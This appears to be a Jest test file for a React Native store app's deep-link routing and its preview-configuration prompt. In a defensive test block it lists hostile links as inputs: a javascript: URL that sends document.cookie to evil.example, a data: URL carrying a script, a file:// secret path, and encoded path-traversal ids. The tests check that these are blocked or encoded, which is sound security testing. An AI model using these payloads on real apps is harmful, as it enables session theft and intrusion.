// The router and the link handler inside the real loader, app data store, screen session and a
// navigation container, as the main app holds them (test/renderWithProviders). Only the network and the
// platform's link service (React Native's Linking, under expo-linking) are answered by the test.
import { createBottomTabNavigator } from '@react-navigation/bottom-tabs';
import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { act, fireEvent, screen } from '@testing-library/react-native';
import { Linking, Modal, Text } from 'react-native';

import { configDocument, navigationItem } from '../../test/configDocument';
import type { AnswerRequest, FetchStub } from '../../test/fetchStub';
import { reportNetwork } from '../../test/netinfo';
import { renderWithProviders, type ProvidersProbe } from '../../test/renderWithProviders';
import { settle } from '../../test/settle';
import { useBottomNavigation } from '../config/accessors';
import type { AppConfig, NavigationItem } from '../config/types';
import { deepLinkEffects } from '../navigation/deepLinkEffects';
import { navigationRef } from '../navigation/navigationRef';
import type { RootStackParamList } from '../navigation/routes';
import { EventBus } from '../state/EventBus';
import { APP_ID, CONFIG_BASE_URL } from '../settings/settings';
import {
  DeepLinkNavigator,
  PREVIEW_QUESTION_MESSAGE,
  PREVIEW_QUESTION_TITLE,
} from './DeepLinkNavigator';
import { useDeepLinkHandler } from './useDeepLinkHandler';

jest.mock('../platform/pushClient', () =>
  jest.requireActual('../../test/pushClientStandIn').pushClientStandIn(),
);

const LIVE_PATH = `/live/${APP_ID}.json`;

/** The live document: tabs home (https://shop.example/) and cart (https://shop.example/cart). */
const LIVE = configDocument();

function documentWithTabs(id: string, items: NavigationItem[]): AppConfig {
  const document = configDocument();
  return {
    ...document,
    id,
    settings: { ...document.settings, navigation: { main: { items } } },
  };
}

/** A preview whose tabs differ from the live ones. */
const SUNSET = documentWithTabs('sunset', [
  navigationItem({ id: 'journal', label: 'Journal', url: '/journal' }),
  navigationItem({ id: 'shop', label: 'Shop', url: '/collections/all' }),
]);

// The configuration host: the documents it has, by path.
let documents: Record<string, AppConfig>;
const configHost: AnswerRequest = ({ path }) =>
  documents[path]
    ? { status: 200, body: documents[path] }
    : { status: 404, body: { error: 'not found' } };
let network: FetchStub;
const requestedPaths = () => network.paths();

// The link service: the link that opened the app and the listeners of later links.
let initialLink: string | null;
const urlListeners = new Set<(event: { url: string }) => void>();
function openLink(url: string) {
  act(() => urlListeners.forEach((listener) => listener({ url })));
}

let probe: ProvidersProbe;

const Stack = createNativeStackNavigator<RootStackParamList>();
const Tabs = createBottomTabNavigator();

function TabBar() {
  const { bottomNavigation } = useBottomNavigation();
  if (bottomNavigation.length === 0) return <Text>no tabs</Text>;
  return (
    <Tabs.Navigator>
      {bottomNavigation.map((item) => (
        <Tabs.Screen key={item.id} name={item.id}>
          {() => <Text>{`page ${item.id}`}</Text>}
        </Tabs.Screen>
      ))}
    </Tabs.Navigator>
  );
}

function LinkHandler() {
  useDeepLinkHandler();
  return null;
}

// The main tree as the root holds it, with the tab bar standing in for the real one.
async function renderApp({ online = true } = {}) {
  const rendered = await renderWithProviders(configHost, {
    online,
    ui: (
      <NavigationContainer ref={navigationRef}>
        <Stack.Navigator>
          <Stack.Screen name="BottomNavigationTabs" component={TabBar} />
        </Stack.Navigator>
        <DeepLinkNavigator effects={deepLinkEffects} />
        <LinkHandler />
      </NavigationContainer>
    ),
  });
  probe = rendered.probe;
  network = rendered.fetch;
  return rendered;
}

async function goOnline() {
  act(() => reportNetwork({ isConnected: true, isInternetReachable: true }));
  await settle();
}

const currentRoute = () => navigationRef.getCurrentRoute()?.name;
const questionShown = () => screen.queryByText(PREVIEW_QUESTION_TITLE) !== null;

async function press(title: 'Proceed' | 'Cancel') {
  fireEvent.press(screen.getByRole('button', { name: title }));
  await settle();
}

function emit(...args: Parameters<typeof EventBus.emit<'deeplinkReceived'>>) {
  act(() => EventBus.emit(...args));
}

function offerPreview(uuid: string, type: string) {
  act(() => EventBus.emit('previewDeeplinkReceived', uuid, type));
}

beforeEach(() => {
  jest.useFakeTimers();
  documents = { [LIVE_PATH]: LIVE, '/preview/sunset.json': SUNSET };
  initialLink = null;
  urlListeners.clear();
  jest.mocked(Linking.getInitialURL).mockImplementation(async () => initialLink);
  jest.mocked(Linking.addEventListener).mockImplementation(((
    _type: string,
    listener: (event: { url: string }) => void,
  ) => {
    urlListeners.add(listener);
    return { remove: () => urlListeners.delete(listener) };
  }) as unknown as typeof Linking.addEventListener);
  jest.spyOn(console, 'log').mockImplementation(() => {});
});

afterEach(() => {
  jest.useRealTimers();
});

describe('routing an ordinary link', () => {
  it('brings the tab whose address it is to the front, leaving its page as it is', async () => {
    await renderApp();
    expect(currentRoute()).toBe('home');

    emit('deeplinkReceived', 'https://shop.example/cart');

    expect(currentRoute()).toBe('cart');
    expect(probe.session.screenDeeplinks).toEqual({});
    expect(console.log).toHaveBeenCalledWith('Deep link received:', 'https://shop.example/cart');
  });

  it.each([
    ['another page', 'https://shop.example/products/linen-shirt'],
    ['a tab address with a trailing "/"', 'https://shop.example/cart/'],
    ['a tab address in other letters', 'https://shop.example/CART'],
  ])('gives %s to the selected tab as its pending link, without switching', async (_case, link) => {
    await renderApp();
    act(() => probe.appData.setItem('selectedTab', 'cart'));

    emit('deeplinkReceived', link);

    expect(probe.session.screenDeeplinks).toEqual({ cart: link });
    expect(currentRoute()).toBe('home');
  });

  it('gives a page to the first visible tab while no tab is selected', async () => {
    documents[LIVE_PATH] = documentWithTabs('live-config', [
      navigationItem({ id: 'hidden', url: '/hidden', show: false }),
      navigationItem({ id: 'shop', url: '/collections/all' }),
      navigationItem({ id: 'cart', url: '/cart' }),
    ]);
    await renderApp();

    emit('deeplinkReceived', 'https://shop.example/products/x');

    expect(probe.session.screenDeeplinks).toEqual({ shop: 'https://shop.example/products/x' });
  });

  it('changes nothing for the address of the only visible tab', async () => {
    documents[LIVE_PATH] = documentWithTabs('live-config', [
      navigationItem({ id: 'home', url: '/' }),
      navigationItem({ id: 'cart', url: '/cart', show: false }),
    ]);
    await renderApp();

    emit('deeplinkReceived', 'https://shop.example/');

    expect(currentRoute()).toBe('home');
    expect(probe.session.screenDeeplinks).toEqual({});
  });

  it('shows a page nowhere when no tab is visible', async () => {
    documents[LIVE_PATH] = documentWithTabs('live-config', [
      navigationItem({ id: 'home', url: '/', show: false }),
    ]);
    await renderApp();

    emit('deeplinkReceived', 'https://shop.example/products/x');

    expect(probe.session.screenDeeplinks).toEqual({});
    expect(screen.getByText('no tabs')).toBeTruthy();
  });

  it.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/user/0/app/files/secret',
    'lumorra://products/x',
    'intent://shop.example/#Intent;scheme=https;end',
  ])('opens %s nowhere: only web addresses reach the store pages', async (link) => {
    await renderApp();
    act(() => probe.appData.setItem('selectedTab', 'home'));

    emit('deeplinkReceived', link);
    openLink(link);

    expect(probe.session.screenDeeplinks).toEqual({});
    expect(currentRoute()).toBe('home');
    expect(questionShown()).toBe(false);
  });

  it('routes a preview address from a notification as an ordinary page, without asking', async () => {
    await renderApp();

    emit('deeplinkReceived', 'https://shop.example/preview/sunset');

    expect(questionShown()).toBe(false);
    expect(probe.session.screenDeeplinks).toEqual({ home: 'https://shop.example/preview/sunset' });
  });

  it('routes with the tabs of the configuration loaded last', async () => {
    await renderApp();
    act(() => probe.config.setPreviewUuid('sunset', 'preview'));
    await settle();

    emit('deeplinkReceived', 'https://shop.example/collections/all');
    expect(currentRoute()).toBe('shop');
    emit('deeplinkReceived', 'https://shop.example/cart');
    expect(probe.session.screenDeeplinks).toEqual({ journal: 'https://shop.example/cart' });
  });
});

describe('links from the link service', () => {
  it('reads and listens to nothing until a configuration is loaded', async () => {
    initialLink = 'https://shop.example/products/x';
    await renderApp({ online: false });

    expect(Linking.getInitialURL).not.toHaveBeenCalled();
    expect(urlListeners.size).toBe(0);

    await goOnline();

    expect(Linking.getInitialURL).toHaveBeenCalledTimes(1);
    expect(probe.session.screenDeeplinks).toEqual({ home: 'https://shop.example/products/x' });
    openLink('https://shop.example/cart');
    expect(currentRoute()).toBe('cart');
  });

  it('routes links opened while the app runs, and stops listening when the app goes', async () => {
    const { unmount } = await renderApp();

    openLink('https://shop.example/products/x');
    expect(probe.session.screenDeeplinks).toEqual({ home: 'https://shop.example/products/x' });
    openLink('https://shop.example/cart');
    expect(currentRoute()).toBe('cart');

    unmount();
    expect(urlListeners.size).toBe(0);
  });

  it.each([
    ['a custom-scheme preview link', 'lumorra://preview/sunset'],
    ['a web preview link', 'https://shop.example/preview/sunset'],
  ])('asks about %s', async (_case, link) => {
    await renderApp();

    openLink(link);

    expect(questionShown()).toBe(true);
    expect(probe.session.screenDeeplinks).toEqual({});
  });

  it.each([
    ['the loaded configuration', 'lumorra://demo/live-config'],
    ['the loaded configuration, as a web link', 'https://shop.example/preview/live-config'],
  ])('does not ask about %s', async (_case, link) => {
    await renderApp();

    openLink(link);

    expect(questionShown()).toBe(false);
    expect(probe.session.screenDeeplinks).toEqual({});
  });
});

describe('the preview question', () => {
  it('asks, and on Proceed rebuilds the app on the preview configuration', async () => {
    await renderApp();

    openLink('lumorra://preview/sunset');

    expect(screen.getByText(PREVIEW_QUESTION_TITLE)).toBeTruthy();
    expect(screen.getByText(PREVIEW_QUESTION_MESSAGE)).toBeTruthy();
    expect(screen.getByText('It opens the configuration "preview/sunset".')).toBeTruthy();
    await press('Proceed');

    expect(requestedPaths()).toEqual([LIVE_PATH, '/preview/sunset.json']);
    expect(probe.config.previewUuid).toBe('sunset');
    expect(probe.config.previewType).toBe('preview');
    expect(screen.getByText('page journal')).toBeTruthy();
    expect(currentRoute()).toBe('journal');
    expect(questionShown()).toBe(false);
  });

  it.each<[string, () => void]>([
    ['Cancel', () => fireEvent.press(screen.getByRole('button', { name: 'Cancel' }))],
    ['the back action', () => act(() => screen.UNSAFE_getByType(Modal).props.onRequestClose())],
  ])('on %s leaves the app as it was', async (_case, dismiss) => {
    await renderApp();
    openLink('lumorra://demo/sunset');

    dismiss();
    await settle();

    expect(questionShown()).toBe(false);
    expect(requestedPaths()).toEqual([LIVE_PATH]);
    expect(probe.config.previewUuid).toBeUndefined();
    expect(screen.getByText('page home')).toBeTruthy();
  });

  it('forgets a cancelled request: a later one is asked afresh', async () => {
    await renderApp();
    offerPreview('other', 'demo');
    await press('Cancel');

    offerPreview('sunset', 'preview');
    await press('Proceed');

    expect(requestedPaths()).toEqual([LIVE_PATH, '/preview/sunset.json']);
  });

  it('takes a second request that comes while it is open in place of the first', async () => {
    await renderApp();

    offerPreview('first', 'demo');
    expect(screen.getByText('It opens the configuration "demo/first".')).toBeTruthy();
    openLink('https://shop.example/preview/sunset');
    expect(screen.getAllByText(PREVIEW_QUESTION_TITLE)).toHaveLength(1);
    expect(screen.getByText('It opens the configuration "preview/sunset".')).toBeTruthy();
    expect(screen.queryByText('It opens the configuration "demo/first".')).toBeNull();
    await press('Proceed');

    expect(requestedPaths()).toEqual([LIVE_PATH, '/preview/sunset.json']);
  });

  it('stays open and loads nothing when Proceed has no id to load', async () => {
    await renderApp();

    offerPreview('', 'preview');
    await press('Proceed');

    expect(questionShown()).toBe(true);
    expect(requestedPaths()).toEqual([LIVE_PATH]);
  });

  it('is not asked again for the preview link that opened the app once it is loaded', async () => {
    initialLink = 'lumorra://preview/sunset';
    await renderApp();
    expect(questionShown()).toBe(true);

    await press('Proceed');

    // The rebuilt app reads the same initial link again: it names what is now shown.
    expect(jest.mocked(Linking.getInitialURL).mock.calls.length).toBeGreaterThanOrEqual(2);
    expect(screen.getByText('page journal')).toBeTruthy();
    expect(questionShown()).toBe(false);
  });

  it('leaves alone an initial link read late by the handler of an app since rebuilt', async () => {
    // The first read of the link that opened the app answers only after the preview was taken.
    let answerFirstRead: (link: string | null) => void = () => {};
    jest
      .mocked(Linking.getInitialURL)
      .mockImplementationOnce(() => new Promise((resolve) => (answerFirstRead = resolve)));
    initialLink = 'lumorra://preview/sunset';
    await renderApp();
    openLink('lumorra://preview/sunset');
    await press('Proceed');
    expect(screen.getByText('page journal')).toBeTruthy();

    answerFirstRead('lumorra://preview/sunset');
    await settle();

    expect(questionShown()).toBe(false);
  });

  it('does not offer again a preview the configuration host does not have', async () => {
    jest.spyOn(console, 'error').mockImplementation(() => {});
    initialLink = 'lumorra://preview/gone';
    await renderApp();
    expect(screen.getByText('It opens the configuration "preview/gone".')).toBeTruthy();

    await press('Proceed');
    expect(probe.config).toMatchObject({ loading: false, missingPreview: 'preview/gone' });
    // Try Again on that page: the live app again, which reads the same initial link afresh.
    act(() => probe.config.retryFetchConfig());
    await settle();

    expect(requestedPaths()).toEqual([LIVE_PATH, '/preview/gone.json', LIVE_PATH]);
    expect(jest.mocked(Linking.getInitialURL).mock.calls.length).toBeGreaterThanOrEqual(2);
    expect(screen.getByText('page home')).toBeTruthy();
    expect(questionShown()).toBe(false);
    offerPreview('gone', 'preview');
    expect(questionShown()).toBe(false);
    offerPreview('gone', 'demo');
    expect(questionShown()).toBe(true);
  });

  it('routes an ordinary link that opened the app again once a preview is loaded', async () => {
    initialLink = 'https://shop.example/products/x';
    await renderApp();
    expect(probe.session.screenDeeplinks).toEqual({ home: 'https://shop.example/products/x' });

    openLink('lumorra://preview/sunset');
    await press('Proceed');

    expect(screen.getByText('page journal')).toBeTruthy();
    expect(probe.session.screenDeeplinks).toEqual({ journal: 'https://shop.example/products/x' });
  });

  it.each([
    [
      'a query and fragment written after the id',
      'lumorra://preview/a b?uuid=x#y',
      '/preview/a%20b%3Fuuid%3Dx%23y.json',
      'uuid=preview%2Fa%20b%3Fuuid%3Dx%23y',
    ],
    [
      'encoded parent steps',
      'https://shop.example/preview/..%2F..%2Flive%2Fother',
      '/preview/..%252F..%252Flive%252Fother.json',
      'uuid=preview%2F..%252F..%252Flive%252Fother',
    ],
  ])(
    'sends an id with %s as one encoded segment of the request',
    async (_case, link, endpoint, query) => {
      // The host has no such document; its 404 is not what this is about.
      jest.spyOn(console, 'error').mockImplementation(() => {});
      await renderApp();
      openLink(link);
      await press('Proceed');

      const [, previewUrl] = network.urls();
      expect(previewUrl).toBe(`${CONFIG_BASE_URL}${endpoint}?${query}`);
    },
  );
});
